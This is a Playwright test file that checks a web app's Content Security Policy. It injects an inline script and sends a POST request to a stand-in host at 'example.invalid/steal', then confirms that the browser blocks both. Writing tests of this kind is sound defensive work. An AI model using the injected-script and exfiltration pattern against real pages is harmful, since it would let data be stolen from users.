import { expect, plantSession, test, visiblePage } from './fixtures';

test.describe('content security policy of the build', () => {
  test('refuses an inline script and a request to a foreign origin; the app still works', async ({
    page,
  }) => {
    const violations: string[] = [];
    page.on('console', (message) => {
      if (/Content Security Policy/.test(message.text())) violations.push(message.text());
    });
    await plantSession(page, { expiresInSeconds: 3600 });
    await page.goto('/');
    await expect(visiblePage(page).getByRole('group', { name: 'Chiffres du jour' })).toBeVisible();
    expect(violations).toEqual([]);

    const outcome = await page.evaluate(async () => {
      const script = document.createElement('script');
      script.textContent = 'window.__inlineRan = true;';
      document.head.append(script);
      let foreign = 'answered';
      try {
        await fetch('https://example.invalid/steal', { method: 'POST', body: 'x' });
      } catch {
        foreign = 'refused';
      }
      return { inlineRan: Reflect.get(window, '__inlineRan') === true, foreign };
    });
    expect(outcome).toEqual({ inlineRan: false, foreign: 'refused' });
    expect(violations.some((line) => line.includes("script-src 'self'"))).toBe(true);
    expect(violations.some((line) => line.includes('connect-src'))).toBe(true);
  });
});
